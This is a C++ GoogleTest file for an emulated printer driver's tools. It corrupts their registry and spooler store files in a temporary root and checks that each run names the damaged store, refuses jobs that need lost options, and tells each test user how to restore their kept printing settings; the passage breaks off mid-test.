// A store of the state root found damaged (cut short, emptied, written over
// with garbage) as the front doors meet it, and what a person finds after,
// on rxprint's own printer and on a printer rxinstall installed (from the
// media, on LPT1:, its finisher and hard disk given in its device sheet):
// - the run that finds it names the store, with everything that went with
//   it (each person's part included), and goes on with a new, empty one;
// - a later run that meets what went with it (an installed option a setting
//   needs, the cipher's key table a secure print is enciphered with, the
//   settings a person kept) says so, every time, with the remedy that works
//   for that printer, until it is made good: `rxinstall install` brings back
//   what its set-up writes, and no more is taken for made good; a secure
//   print without its key is refused, and nothing of it is written;
// - each person's kept settings (RX_USER_NAME alice, bob, cyr) as their jobs
//   print them, read back in the job's PJL lines and by the interpreter:
//   after the registry went, the settings its lost units kept off; after
//   the spooler's store went, the printing preferences themselves;
// - a person's list that a save left half written is told on every road
//   that opens the sheets, and only an apply stores it whole (shorter).
// The cases share one prepared state root, copied back to the same place
// before each case (the printers' ports are files of that root).
#include <gtest/gtest.h>

#include <cstdio>
#include <cstdlib>
#include <cstring>
#include <ctime>
#include <filesystem>
#include <fstream>
#include <ostream>
#include <regex>
#include <sstream>
#include <string>
#include <vector>

#include "commandrun.h"
#include "printcheck.h"
#include "printedpages.h"
#include "rx/checksum.h"
#include "rx/paths.h"
#include "rx/process.h"
#include "rx/winreg.h"
#include "rx/winspool.h"
#include "rx/wstr.h"
#include "programtyped.h"
#include "rxtest.h"
#include "sample_document.h"
#include "settings/regpath.h"

namespace fs = std::filesystem;

namespace {

using e2e::ShellQuote;

bool Says(const e2e::CommandResult& r, const std::string& text) { return r.output.find(text) != std::string::npos; }

// The value of "@PJL SET NAME = value" of a job, or "" without such a line.
std::string Pjl(const std::string& job, const std::string& name) {
    const std::string head = "@PJL SET " + name + " = ";
    for (const std::string& l : e2e::PjlLines(job))
        if (l.compare(0, head.size(), head) == 0) {
            std::string v = l.substr(head.size());
            while (!v.empty() && (v.back() == '\r' || v.back() == ' ')) v.pop_back();
            return v;
        }
    return "";
}

// What the persons keep in the printing preferences of both printers
// (typed into the document sheet at the terminal): alice three copies,
// stapled and punched; bob landscape, stored in a box; cyr keeps nothing.
struct Person {
    const char* name;
    const char* keeps;  // the sheet's commands; empty: nothing kept
};
constexpr Person kPersons[] = {
    {"alice", "set 103 3\nclick 130\nclick 136\nok\n"},
    {"bob", "click 107\nchoose 172 Store in Box\nset 2941 REPORT\nset 2003 7\nok\nok\n"},
    {"cyr", ""},
};

class DamagedStores : public ::testing::Test {
protected:
    // The prepared root: rxprint's own printer and a printer rxinstall
    // installed from the media on LPT1: (its port a file of the root), both
    // with the finisher, the punch kit and the hard disk installed (installed options kept
    // in the registry), and the persons' printing preferences kept on both
    // (kept in the spooler's store). It is kept aside and copied back to its
    // place for every case.
    static void SetUpTestSuite() {
        suite_ = new rxtest::TempRoot();
        const std::string root = suite_->path() + "/root";
        fs::create_directories(root);
        rxtest::WriteFile(root + "/system.ini", "[System]\r\nProfile=xp\r\nTimeScale=1000\r\n");
        rxtest::WriteFile(root + "/spooler.ini", "[Devices]\r\nLPT1:=" + root + "/parallel.prn\r\n");
        const std::vector<std::string> units = {"--device", "804=Installed", "--device", "828=Installed", "--device",
                                                "838=Installed"};
        std::vector<std::string> own = units;
        own.insert(own.end(), {"--output", root + "/out.prn"});
        e2e::CommandResult r = Run(root, "rxprint", own);
        ASSERT_EQ(r.status, 0) << r.output;
        r = Run(root, "rxinstall", {"install", "--media", RX_MEDIA_ROOT, "--printer", "LPT1:"});
        ASSERT_EQ(r.status, 0) << r.output;
        const size_t at = r.output.find("printer\t");
        ASSERT_NE(at, std::string::npos) << r.output;
        installed_ = r.output.substr(at + 8, r.output.find('\n', at) - at - 8);
        std::vector<std::string> device = {"--printer", installed_};
        device.insert(device.end(), units.begin(), units.end());
        device.push_back("--list-settings");
        r = Run(root, "rxprint", device);
        ASSERT_EQ(r.status, 0) << r.output;
        for (const Person& p : kPersons)
            for (const std::vector<std::string>& door : {std::vector<std::string>{}, std::vector<std::string>{"--printer", installed_}}) {
                if (!*p.keeps) continue;
                std::vector<std::string> args = door;
                args.push_back("--sheet-terminal");
                r = Run(root, "rxprint", args, p.name, p.keeps);
                ASSERT_EQ(r.status, 0) << r.output;
                ASSERT_TRUE(Says(r, "the printing preferences are kept")) << r.output;
            }
        ASSERT_EQ(e2e::RunShell("cp -a " + ShellQuote(root) + " " + ShellQuote(suite_->path() + "/prepared")).status,
                  0);
    }
    static void TearDownTestSuite() {
        delete suite_;
        suite_ = nullptr;
    }

    void SetUp() override {
        ASSERT_NE(suite_, nullptr);
        root_ = suite_->path() + "/root";
        std::error_code ec;
        fs::remove_all(root_, ec);
        ASSERT_EQ(e2e::RunShell("cp -a " + ShellQuote(suite_->path() + "/prepared") + " " + ShellQuote(root_)).status,
                  0);
    }

    // A command run by `person` (RX_USER_NAME; empty: the login's), who
    // types `typed` at its terminal.
    static e2e::CommandResult Run(const std::string& root, const std::string& program,
                                  const std::vector<std::string>& args, const std::string& person = "",
                                  const std::string& typed = "") {
        std::string cmd = "cd " + ShellQuote(root) + " && env RX_ROOT=" + ShellQuote(root) + " " +
                          (person.empty() ? std::string() : "RX_USER_NAME=" + ShellQuote(person) + " ") +
                          ShellQuote(std::string(RX_BIN_DIR) + "/" + program);
        for (const std::string& a : args) cmd += " " + ShellQuote(a);
        if (typed.empty()) return e2e::RunShell(cmd + " < /dev/null");
        const std::string in = root + "/../typed.txt";
        rxtest::WriteFile(in, typed);
        return e2e::RunShell(cmd + " < " + ShellQuote(in));
    }
    e2e::CommandResult Rxprint(const std::vector<std::string>& args, const std::string& person = "") {
        return Run(root_, "rxprint", args, person);
    }
    e2e::CommandResult Install() {
        return Run(root_, "rxinstall", {"install", "--media", RX_MEDIA_ROOT, "--printer", "LPT1:"});
    }

    // The printers: rxprint's own, whose job goes to --output, and the
    // installed one, whose job goes to its port LPT1:.
    struct Door {
        bool installed;
        std::vector<std::string> args;  // naming the printer (and the own one's job file)
        std::string job;                // where its job goes
        std::string printer;            // its name
        std::string command;            // the command that opens its sheets, as the notices give it
    };
    Door DoorOf(bool installed) const {
        if (installed)
            return {true, {"--printer", installed_}, root_ + "/parallel.prn", installed_,
                    rxtest::ProgramTyped("rxprint") + " --printer " + rx::ShellWord(installed_)};
        return {false, {"--output", root_ + "/out.prn"}, root_ + "/out.prn", "RX PCL 5e Printer",
                rxtest::ProgramTyped("rxprint")};
    }
    // A job of `person` on the door's printer: the run, and the job's bytes
    // (empty when none was written).
    e2e::CommandResult PrintAs(const Door& d, const std::string& person, std::string& job,
                               std::vector<std::string> more = {}) {
        std::error_code ec;
        fs::remove(d.job, ec);
        std::vector<std::string> args = d.args;
        args.insert(args.end(), more.begin(), more.end());
        const e2e::CommandResult r = Rxprint(args, person);
        job = fs::exists(d.job) ? rxtest::ReadFile(d.job) : std::string();
        return r;
    }

    enum class Harm { Emptied, CutShort, Garbage };
    void Damage(const std::string& store, Harm harm) {
        const std::string file = root_ + "/" + store;
        std::string bytes = rxtest::ReadFile(file);
        ASSERT_GE(bytes.size(), 4096u) << file;
        if (harm == Harm::Emptied) bytes.clear();
        if (harm == Harm::CutShort) bytes.resize(bytes.size() / 2);
        if (harm == Harm::Garbage)
            for (size_t i = 0; i < bytes.size(); i += 3) bytes[i] = static_cast<char>(i * 7 + 1);
        rxtest::WriteFile(file, bytes);
    }

    // Setup run from the media on the root as `who`, with `switches` after
    // its name, typed `typed` at its terminal.
    e2e::CommandResult RunSetup(const std::string& who, const std::string& typed, const std::string& switches = "",
                                const std::string& env = "") {
        const std::string in = root_ + "/../setup.in";
        rxtest::WriteFile(in, typed);
        return e2e::RunShell("cd " + ShellQuote(RX_MEDIA_ROOT) + " && env RX_ROOT=" + ShellQuote(root_) +
                             " RX_USER_NAME=" + who + " " + env + " RX_UI_RESPONDER=terminal ./Setup.exe" + switches +
                             " < " + ShellQuote(in));
    }

    // The person's watermark list of rxprint's own printer: its key, or the
    // key of one of its entries (sub).
    static std::u16string WatermarkKey(const char16_t* sub) {
        WCHAR path[RV_REGISTRY_PATH_CCH] = {};
        bBuildPrinterUserKey(path, u"RX PCL 5e Printer", u"WaterMark", sub, RV_REGISTRY_PATH_CCH);
        return std::u16string(path);
    }

    // The registry of the root, read or changed in this process.
    template <class F>
    auto InRegistry(F&& f) {
        struct Scope {
            std::string kept;
            bool had;
            explicit Scope(const std::string& root) {
                const char* p = std::getenv("RX_ROOT");
                had = p != nullptr;
                kept = had ? p : "";
                setenv("RX_ROOT", root.c_str(), 1);
                rx::ResetStateRoot();
                // Each case's root is copied anew to the same place: the
                // registry is read from the copy, not an earlier case's.
                RxRegOpenStoreAgain();
            }
            ~Scope() {
                if (had) setenv("RX_ROOT", kept.c_str(), 1);
                else unsetenv("RX_ROOT");
                rx::ResetStateRoot();
            }
        } scope(root_);
        return f();
    }
    // The watermark list's count as stored, and how many of its entries 0
    // to upTo - 1 the store holds.
    std::string StoredWatermarks(int upTo) {
        return InRegistry([&] {
            DWORD count = 0, cb = sizeof count, type = 0;
            HKEY k = nullptr;
            if (RegOpenKeyExW(HKEY_CURRENT_USER, WatermarkKey(nullptr).c_str(), 0, KEY_READ, &k) == ERROR_SUCCESS) {
                RegQueryValueExW(k, u"WMarkListNum", nullptr, &type, reinterpret_cast<BYTE*>(&count), &cb);
                RegCloseKey(k);
            }
            int entries = 0;
            for (int i = 0; i < upTo; ++i) {
                const std::u16string sub = u"WMarkListData" + rx::FromUtf8(std::to_string(i));
                if (RegOpenKeyExW(HKEY_CURRENT_USER, WatermarkKey(sub.c_str()).c_str(), 0, KEY_READ, &k) !=
                    ERROR_SUCCESS)
                    continue;
                RegCloseKey(k);
                ++entries;
            }
            return std::to_string(count) + " counted, " + std::to_string(entries) + " stored";
        });
    }

    static rxtest::TempRoot* suite_;
    static std::string installed_;  // the installed printer's name
    std::string root_;
};

rxtest::TempRoot* DamagedStores::suite_ = nullptr;
std::string DamagedStores::installed_;

// The first run after a store was damaged names it, with what went with it
// (each person's part included) and what brings it back, and goes on with a
// new one: the job is written. The next run says nothing of the store's
// damage (a job of a person whose printing preferences went with the
// spooler's store says that alone, until they are kept again).
TEST_F(DamagedStores, TheFirstRunNamesTheStoreAndGoesOn) {
    struct Case {
        const char* what;
        const char* store;
        Harm harm;
        const char* program;
        bool installedPrinter;
        const char* lost;
    } cases[] = {
        {"the registry, garbage, rxprint's own printer", "registry.db", Harm::Garbage, "rxprint", false,
         "the printers' installed options (such as the finisher) and kept settings, each person's lists of a printer"},
        {"the registry, emptied, an installed printer", "registry.db", Harm::Emptied, "rxprint", true,
         "the printers' installed options (such as the finisher) and kept settings, each person's lists of a printer"},
        {"the spooler's store, cut short, rxprint's own printer", "spooler/spooler.db", Harm::CutShort, "rxprint",
         false, "the printers, their ports and drivers, their installed options (such as the finisher) and default "
                "settings, each person's printing preferences of them, and their jobs"},
        {"the registry, cut short, rxinstall", "registry.db", Harm::CutShort, "rxinstall", false,
         "the printers' installed options"},
        {"the spooler's store, garbage, rxinstall", "spooler/spooler.db", Harm::Garbage, "rxinstall", false,
         "the printers, their ports and drivers, their installed options"},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.what);
        SetUp();
        Damage(c.store, c.harm);
        const Door door = DoorOf(c.installedPrinter);
        std::error_code ec;
        fs::remove(door.job, ec);
        const std::vector<std::string> args =
            std::string(c.program) == "rxprint" ? door.args : std::vector<std::string>{"list"};
        const e2e::CommandResult first = Run(root_, c.program, args);
        const std::string db = root_ + "/" + c.store;
        EXPECT_EQ(first.status, 0) << first.output;
        EXPECT_TRUE(Says(first, db + " is damaged")) << first.output;
        EXPECT_TRUE(Says(first, "Lost with it: " + std::string(c.lost))) << first.output;
        // What brings back the printers rxinstall installed (or that none
        // is missed).
        EXPECT_TRUE(Says(first, "rxinstall installed")) << first.output;
        EXPECT_FALSE(Says(first, "set-up failed")) << first.output;
        EXPECT_EQ(rxtest::ReadFile(db + ".replaced").rfind(db + ".damaged-", 0), 0u);
        if (std::string(c.program) == "rxprint") {
            EXPECT_TRUE(Says(first, "written to " + door.job)) << first.output;
            EXPECT_EQ(rxtest::ReadFile(door.job).rfind("\x1b%-12345X@PJL", 0), 0u);
        } else {
            EXPECT_FALSE(Says(first, "cannot")) << first.output;
        }
        const e2e::CommandResult next = Run(root_, c.program, args);
        EXPECT_EQ(next.status, 0) << next.output;
        EXPECT_FALSE(Says(next, " is damaged")) << next.output;
        EXPECT_FALSE(Says(next, "Lost with it")) << next.output;
    }
}

// After the registry went, the installed printer lost its finisher and the
// cipher's key table: a setting that needs the finisher is refused with the
// word of the store and the remedy that works for that printer (its device
// sheet), every time; a secure print is refused with what brings the key
// back, and nothing of it is written. `rxinstall install` brings the key
// back (the secure print goes enciphered), not the finisher: the refusal
// still says what went and what brings it back, until the device sheet
// gives the finisher again, after which the staple prints and nothing is
// said. A run that meets no loss says nothing of the store.
TEST_F(DamagedStores, RunsThatMeetALossSayItEveryTime) {
    const std::string registry = root_ + "/registry.db";
    const Door door = DoorOf(true);
    Damage("registry.db", Harm::Garbage);
    const e2e::CommandResult first = Rxprint(door.args);
    ASSERT_EQ(first.status, 0) << first.output;
    ASSERT_TRUE(Says(first, registry + " is damaged")) << first.output;

    std::vector<std::string> staple = door.args;
    staple.insert(staple.end(), {"--set", "130=on"});
    const std::string went = "The installed options of the printer \"" + door.printer +
                             "\" were kept in the registry, which was found damaged and replaced by an empty one";
    const std::string remedy = "`rxinstall install` does not bring them back: give them again in the printer's device "
                               "sheet (" + door.command + " --device 804=Installed)";
    for (int time = 1; time <= 2; ++time) {
        SCOPED_TRACE("refused setting, time " + std::to_string(time));
        const e2e::CommandResult refused = Rxprint(staple);
        EXPECT_EQ(refused.status, 2) << refused.output;
        EXPECT_TRUE(Says(refused, "(an installed option: --device)")) << refused.output;
        EXPECT_TRUE(Says(refused, went)) << refused.output;
        EXPECT_TRUE(Says(refused, remedy)) << refused.output;
        EXPECT_TRUE(Says(refused, "the registry " + registry + " was found damaged earlier")) << refused.output;
        EXPECT_TRUE(Says(refused, "rxinstall installed")) << refused.output;
    }

    std::vector<std::string> secure = door.args;
    secure.insert(secure.end(), {"--set", "172=2", "--set", "szSecurePrintId=4321", "--set",
                                 "szSecurePrintPassword=1234"});
    for (int time = 1; time <= 2; ++time) {
        SCOPED_TRACE("secure print, time " + std::to_string(time));
        std::string job;
        const e2e::CommandResult refused = PrintAs(door, "", job, {secure.begin() + 2, secure.end()});
        EXPECT_EQ(refused.status, 1) << refused.output;
        EXPECT_TRUE(Says(refused, "the driver refused the job, and nothing was printed: it is a secure print"))
            << refused.output;
        EXPECT_TRUE(Says(refused, "the cipher's key table (CipherKeyTable)")) << refused.output;
        EXPECT_TRUE(Says(refused, "Run `" + rxtest::ProgramTyped("rxinstall") + " install --media ")) << refused.output;
        EXPECT_TRUE(Says(refused, "`, or `" + rxtest::ProgramTyped("rxprint") + "` once without --printer")) << refused.output;
        EXPECT_TRUE(Says(refused, "was found damaged earlier")) << refused.output;
        EXPECT_FALSE(Says(refused, "written to")) << refused.output;
        EXPECT_TRUE(job.empty());
    }

    // A run that needs nothing that went says nothing of the store's
    // damage at its end; at its start it tells what went of the computer's
    // (the installed options, until they are given again). (The person's
    // lists were stored again by the settings the runs above applied.)
    const e2e::CommandResult plain = Rxprint(door.args);
    EXPECT_EQ(plain.status, 0) << plain.output;
    EXPECT_FALSE(Says(plain, "was found damaged earlier")) << plain.output;
    EXPECT_FALSE(Says(plain, went)) << plain.output;
    EXPECT_TRUE(Says(plain, "what went of this computer's: the printers' installed options")) << plain.output;
    EXPECT_TRUE(Says(plain, "`" + rxtest::ProgramTyped("rxprint") + " --printer 'VARSEL TORDANE RXA' --device NAME=VALUE`")) << plain.output;

    // The installation again: the key table is back, the secure print goes,
    // its password enciphered.
    const e2e::CommandResult again = Install();
    ASSERT_EQ(again.status, 0) << again.output;
    EXPECT_FALSE(fs::exists(registry + ".replaced"));
    std::string job;
    const e2e::CommandResult enciphered = PrintAs(door, "", job, {secure.begin() + 2, secure.end()});
    EXPECT_EQ(enciphered.status, 0) << enciphered.output;
    EXPECT_NE(job.find("@PJL SET HOLDKEY = \""), std::string::npos);
    EXPECT_EQ(job.find("@PJL COMMENT \"Error ("), std::string::npos);
    // Not the finisher: still refused, still told what went and what brings
    // it back (the installation being no remedy for it), every time.
    for (int time = 1; time <= 2; ++time) {
        SCOPED_TRACE("after the installation, time " + std::to_string(time));
        const e2e::CommandResult refused = Rxprint(staple);
        EXPECT_EQ(refused.status, 2) << refused.output;
        EXPECT_TRUE(Says(refused, went)) << refused.output;
        EXPECT_TRUE(Says(refused, remedy)) << refused.output;
        EXPECT_FALSE(Says(refused, "Run `" + rxtest::ProgramTyped("rxinstall") + " install` again")) << refused.output;
    }
    // The remedy the notice gives, on that printer: the staple prints, and
    // the store is no longer spoken of.
    std::vector<std::string> given = door.args;
    given.insert(given.end(), {"--device", "804=Installed", "--list-settings"});
    const e2e::CommandResult device = Rxprint(given);
    ASSERT_EQ(device.status, 0) << device.output;
    const e2e::CommandResult stapled = PrintAs(door, "", job, {"--set", "130=on"});
    EXPECT_EQ(stapled.status, 0) << stapled.output;
    EXPECT_EQ(Pjl(job, "FINISH"), "LEFT1POINT") << stapled.output;
    EXPECT_FALSE(Says(stapled, went)) << stapled.output;
    EXPECT_FALSE(Says(stapled, "was found damaged earlier")) << stapled.output;
    // An option it lacks now is refused without a word of the registry's
    // part in it.
    std::vector<std::string> punch = door.args;
    punch.insert(punch.end(), {"--set", "136=on"});
    const e2e::CommandResult unpunched = Rxprint(punch);
    EXPECT_EQ(unpunched.status, 2) << unpunched.output;
    EXPECT_FALSE(Says(unpunched, "The installed options of the printer")) << unpunched.output;
    EXPECT_FALSE(Says(unpunched, "was found damaged earlier")) << unpunched.output;
}

// The persons' kept settings after the registry went, on each printer: the
// lost units keep alice's staple and punch and bob's box off; each job says what was
// changed to match the printer (as the document sheet does), why and the
// remedy for that printer, every time, also after `rxinstall install`, and
// prints the rest of what they kept (alice's three copies, bob's landscape);
// cyr, who kept nothing, is told nothing. The units given again in the
// printer's device sheet, the jobs staple and store again without a word.
class PersonsAfterARegistry : public DamagedStores, public ::testing::WithParamInterface<bool> {};

TEST_P(PersonsAfterARegistry, AreToldWhatTheirKeptSettingsLostUntilTheUnitsAreBack) {
    RX_NEED_INTERPRETER();
    const Door door = DoorOf(GetParam());
    Damage("registry.db", Harm::Garbage);
    struct Expect {
        const char* person;
        const char* changed;  // a line of what changed to match the printer ("" none)
        const char* also;     // another (or "")
        const char* qty;
        const char* orientation;
    };
    const Expect lost[] = {{"alice", "Staple => Off", "Punch => Off", "3", "PORTRAIT"},
                           {"bob", "Output Method => Normal Print", "", "1", "LANDSCAPE"},
                           {"cyr", "", "", "1", "PORTRAIT"}};
    const std::string why = "the settings kept for the printer \"" + door.printer +
                            "\" were made with installed options it does not have now: its installed options were "
                            "kept in the registry, which was found damaged and replaced by an empty one";
    const std::string give = "give them again in its device sheet (" + door.command + " --device NAME=VALUE";
    auto jobsSay = [&](const char* round) {
        for (int time = 1; time <= 2; ++time)
            for (const Expect& e : lost) {
                SCOPED_TRACE(std::string(round) + ", " + e.person + ", time " + std::to_string(time));
                std::string job;
                const e2e::CommandResult r = PrintAs(door, e.person, job);
                ASSERT_EQ(r.status, 0) << r.output;
                EXPECT_EQ(Pjl(job, "QTY"), e.qty);
                EXPECT_EQ(Pjl(job, "ORIENTATION"), e.orientation);
                EXPECT_EQ(Pjl(job, "FINISH"), "NONE");
                EXPECT_EQ(Pjl(job, "PUNCH"), "OFF");
                EXPECT_EQ(Pjl(job, "BOXHOLD"), "");
                const bool changed = *e.changed != 0;
                EXPECT_EQ(Says(r, "changed to match the printer"), changed) << r.output;
                if (changed) EXPECT_TRUE(Says(r, e.changed)) << r.output;
                if (*e.also) EXPECT_TRUE(Says(r, e.also)) << r.output;
                EXPECT_EQ(Says(r, why), changed) << r.output;
                EXPECT_EQ(Says(r, give), changed) << r.output;
                if (std::string(e.person) == "alice" && time == 1) {
                    const rxtest::PrintedJob read = rxtest::PrintJob(door.job);
                    EXPECT_TRUE(read.accepted) << read.report;
                    EXPECT_EQ(read.pages.size(), static_cast<size_t>(rx::sample::kSamplePageCount)) << read.report;
                }
            }
    };
    jobsSay("the registry replaced");
    if (door.installed) {
        const e2e::CommandResult again = Install();
        ASSERT_EQ(again.status, 0) << again.output;
        jobsSay("after the installation again");
    }

    std::vector<std::string> given = door.args;
    given.insert(given.end(), {"--device", "804=Installed", "--device", "828=Installed", "--device", "838=Installed",
                               "--list-settings"});
    ASSERT_EQ(Rxprint(given).status, 0);
    for (const Person& p : kPersons) {
        SCOPED_TRACE(std::string("the units given again, ") + p.name);
        std::string job;
        const e2e::CommandResult r = PrintAs(door, p.name, job);
        ASSERT_EQ(r.status, 0) << r.output;
        EXPECT_FALSE(Says(r, "changed to match the printer")) << r.output;
        EXPECT_FALSE(Says(r, why)) << r.output;
        const std::string person = p.name;
        EXPECT_EQ(Pjl(job, "FINISH"), person == "alice" ? "LEFT1POINT" : "NONE");
        EXPECT_EQ(Pjl(job, "PUNCH"), person == "alice" ? "ON" : "OFF");
        EXPECT_EQ(Pjl(job, "BOXHOLD"), person == "bob" ? "STORE" : "");
        EXPECT_EQ(Pjl(job, "QTY"), person == "alice" ? "3" : "1");
    }
    const rxtest::PrintedJob read = rxtest::PrintJob(door.job);
    EXPECT_TRUE(read.accepted) << read.report;
}

// The persons' printing preferences after the spooler's store went, on each
// printer: the installed printer goes with it until `rxinstall install`
// makes it again, rxprint's own comes back at its next run; the first run
// names each person's printing preferences among what went. Then every job
// of a person who has not kept them again prints the printer's defaults
// (alice's three copies print as one, bob's landscape as portrait) and says
// so, with what brings them back, every time, the installation being none;
// kept again, they print without a word, the others' jobs still told.
class PersonsAfterASpoolerStore : public DamagedStores, public ::testing::WithParamInterface<bool> {};

TEST_P(PersonsAfterASpoolerStore, AreToldTheirPreferencesWentUntilTheyKeepThemAgain) {
    RX_NEED_INTERPRETER();
    const Door door = DoorOf(GetParam());
    Damage("spooler/spooler.db", Harm::Garbage);
    std::string job;
    const e2e::CommandResult first = PrintAs(door, "alice", job);
    EXPECT_TRUE(Says(first, "each person's printing preferences of them")) << first.output;
    EXPECT_TRUE(Says(first, "each person keeps theirs again in the printer's printing preferences")) << first.output;
    if (door.installed) {
        EXPECT_EQ(first.status, 1) << first.output;
        EXPECT_TRUE(Says(first, "it went with the spooler's store")) << first.output;
        const e2e::CommandResult again = Install();
        ASSERT_EQ(again.status, 0) << again.output;
    }
    const std::string went = "the printing preferences that %s kept for the printer \"" + door.printer +
                             "\", if any, went with the spooler's store, which was found damaged and replaced by an "
                             "empty one";
    const std::string back = "Keep them again in the printer's printing preferences (" + door.command +
                             " --sheet-terminal, then ok)";
    auto told = [&](const e2e::CommandResult& r, const std::string& person) {
        std::string w = went;
        w.replace(w.find("%s"), 2, person);
        return Says(r, w) && Says(r, back);
    };
    for (int time = 1; time <= 2; ++time)
        for (const Person& p : kPersons) {
            SCOPED_TRACE(std::string(p.name) + ", time " + std::to_string(time));
            const e2e::CommandResult r = PrintAs(door, p.name, job);
            ASSERT_EQ(r.status, 0) << r.output;
            EXPECT_EQ(Pjl(job, "QTY"), "1");
            EXPECT_EQ(Pjl(job, "ORIENTATION"), "PORTRAIT");
            EXPECT_EQ(Pjl(job, "FINISH"), "NONE");
            EXPECT_TRUE(told(r, p.name)) << r.output;
            EXPECT_FALSE(Says(r, "Lost with it")) << r.output;
        }
    // The printer made again has the driver's defaults for its installed
    // options: a staple is refused with what went and what brings it back.
    std::vector<std::string> staple = door.args;
    staple.insert(staple.end(), {"--set", "130=on"});
    const e2e::CommandResult refused = Rxprint(staple, "cyr");
    EXPECT_EQ(refused.status, 2) << refused.output;
    EXPECT_TRUE(Says(refused, "The installed options of the printer \"" + door.printer +
                                  "\" went with the spooler's store, which was found damaged and replaced by an "
                                  "empty one"))
        << refused.output;
    EXPECT_TRUE(Says(refused, "give them again in the printer's device sheet (" + door.command +
                                  " --device 804=Installed)"))
        << refused.output;
    std::vector<std::string> given = door.args;
    given.insert(given.end(), {"--device", "804=Installed", "--device", "828=Installed", "--device", "838=Installed",
                               "--list-settings"});
    ASSERT_EQ(Rxprint(given).status, 0);
    // alice keeps hers again: her job prints them, without a word; bob's
    // is still told.
    std::vector<std::string> keep = door.args;
    if (!door.installed) keep.clear();
    keep.push_back("--sheet-terminal");
    const e2e::CommandResult kept = Run(root_, "rxprint", keep, "alice", kPersons[0].keeps);
    ASSERT_EQ(kept.status, 0) << kept.output;
    e2e::CommandResult r = PrintAs(door, "alice", job);
    ASSERT_EQ(r.status, 0) << r.output;
    EXPECT_EQ(Pjl(job, "QTY"), "3");
    EXPECT_EQ(Pjl(job, "FINISH"), "LEFT1POINT");
    EXPECT_EQ(Pjl(job, "PUNCH"), "ON");
    EXPECT_FALSE(Says(r, "printing preferences that")) << r.output;
    const rxtest::PrintedJob read = rxtest::PrintJob(door.job);
    EXPECT_TRUE(read.accepted) << read.report;
    EXPECT_EQ(read.pages.size(), static_cast<size_t>(rx::sample::kSamplePageCount)) << read.report;
    r = PrintAs(door, "bob", job);
    ASSERT_EQ(r.status, 0) << r.output;
    EXPECT_EQ(Pjl(job, "ORIENTATION"), "PORTRAIT");
    EXPECT_TRUE(told(r, "bob")) << r.output;
}

// Three people (one named outside ASCII) and both stores damaged: every
// door each of them opens afterwards (rxprint's print, sheet listing and
// NT 4.0 printer, rxinstall, rxlogon, Setup in English and Japanese) tells
// them what went of theirs, and the computer's, with the command that
// brings it back, until it is made good: per person for their own (eve's
// inserted sheet made again ends her notice only, and prints again;
// Jürgen's default printer chosen again ends his), for everyone for the
// computer's (the installation again, the installed options given again).
// A job that keeps a per-page list the registry took says so.
TEST_F(DamagedStores, EachPersonIsToldWhatWentOfTheirsAtEveryDoorUntilTheyGiveItBack) {
    const std::string eve = "eve", jurgen = "J\xc3\xbcrgen", ada = "ada";
    const std::string own = root_ + "/out.prn";
    // eve keeps an inserted sheet before page 2 from Tray 2; each person's
    // job has the printer's default lists stored.
    const std::string insert =
        "tab 1\nclick 215\nclick 250\nset 2403 2\nchoose 2405 Insert Sheet\nchoose 2407 Tray 2\nok\nok\n";
    e2e::CommandResult r = Run(root_, "rxprint", {"--sheet-terminal"}, eve, insert);
    ASSERT_EQ(r.status, 0) << r.output;
    ASSERT_TRUE(Says(r, "the printing preferences are kept")) << r.output;
    for (const std::string& who : {eve, jurgen, ada}) {
        r = Run(root_, "rxprint", {"--output", own, "--pages", "3"}, who);
        ASSERT_EQ(r.status, 0) << r.output;
    }
    r = Run(root_, "rxprint", {"--output", own, "--pages", "3"}, eve);
    ASSERT_TRUE(Says(r, "1 of them an inserted sheet")) << r.output;
    r = Run(root_, "rxprint", {"--printer", installed_, "--make-default"}, jurgen);
    ASSERT_EQ(r.status, 0) << r.output;

    Damage("registry.db", Harm::Garbage);
    Damage("spooler/spooler.db", Harm::CutShort);
    // ada's run replaces both and is told.
    r = Run(root_, "rxprint", {"--output", own}, ada);
    ASSERT_EQ(r.status, 0) << r.output;
    ASSERT_TRUE(Says(r, root_ + "/registry.db is damaged")) << r.output;
    ASSERT_TRUE(Says(r, root_ + "/spooler/spooler.db is damaged")) << r.output;

    const std::string lists = "'s: the lists kept for each printer (watermark texts, form files, per-page lists such "
                              "as inserted sheets, font substitutions), with the registry " + root_ + "/registry.db";
    const std::string preferences = "'s: the printing preferences kept for each printer, with the spooler's store " +
                                    root_ + "/spooler/spooler.db";
    const std::string defaultPrinter = "'s: the default printer chosen, if any, with the registry";
    const std::string options = "what went of this computer's: the printers' installed options (such as the finisher) "
                                "and the settings kept for each printer, with the registry";
    const std::string setup = "what went of this computer's: the printers installed, if any, with their ports, "
                              "drivers and jobs, with the spooler's store";
    // The doors, as each person opens them.
    struct DoorRun {
        const char* what;
        std::vector<std::string> args;
        const char* program;
    };
    const DoorRun doors[] = {
        {"rxprint's job", {"--output", own, "--pages", "3"}, "rxprint"},
        {"rxprint's sheet listing", {"--list-settings"}, "rxprint"},
        {"rxprint's NT 4.0 printer", {"--nt4", "--output", own}, "rxprint"},
        {"rxinstall", {"list"}, "rxinstall"},
        {"rxlogon", {}, "rxlogon"},
    };
    auto toldAt = [&](const std::string& who, const std::string& round, bool listsGone, bool defaultGone,
                      bool machineGone) {
        for (const DoorRun& d : doors) {
            SCOPED_TRACE(round + ": " + who + " at " + d.what);
            const e2e::CommandResult at = Run(root_, d.program, d.args, who);
            EXPECT_NE(at.status, 1) << at.output;
            EXPECT_EQ(Says(at, "what went of " + who + lists), listsGone) << at.output;
            EXPECT_EQ(Says(at, "what went of " + who + preferences), listsGone) << at.output;
            EXPECT_EQ(Says(at, "what went of " + who + defaultPrinter), defaultGone) << at.output;
            EXPECT_EQ(Says(at, setup), machineGone) << at.output;
            EXPECT_EQ(Says(at, options), machineGone) << at.output;
            for (const std::string& other : {eve, jurgen, ada})
                if (other != who) EXPECT_FALSE(Says(at, "what went of " + other + "'s")) << at.output;
            if (listsGone)
                EXPECT_TRUE(Says(at, "Make the entries again in the printer's document sheet and apply them (ok): ") &&
                            Says(at, "`" + rxtest::ProgramTyped("rxprint") + " --sheet-terminal`"))
                    << at.output;
            if (defaultGone) EXPECT_TRUE(Says(at, "Choose it again: ") && Says(at, "`" + rxtest::ProgramTyped("rxprint") + " --make-default`")) << at.output;
            // The media the commands were built with are named as they are.
            if (machineGone)
                EXPECT_TRUE(Says(at, "Install the printers again from their media: `" + rxtest::ProgramTyped("rxinstall") + " install --media " +
                                         std::filesystem::weakly_canonical(RX_MEDIA_ROOT).string() +
                                         " --printer LPT1:`") ||
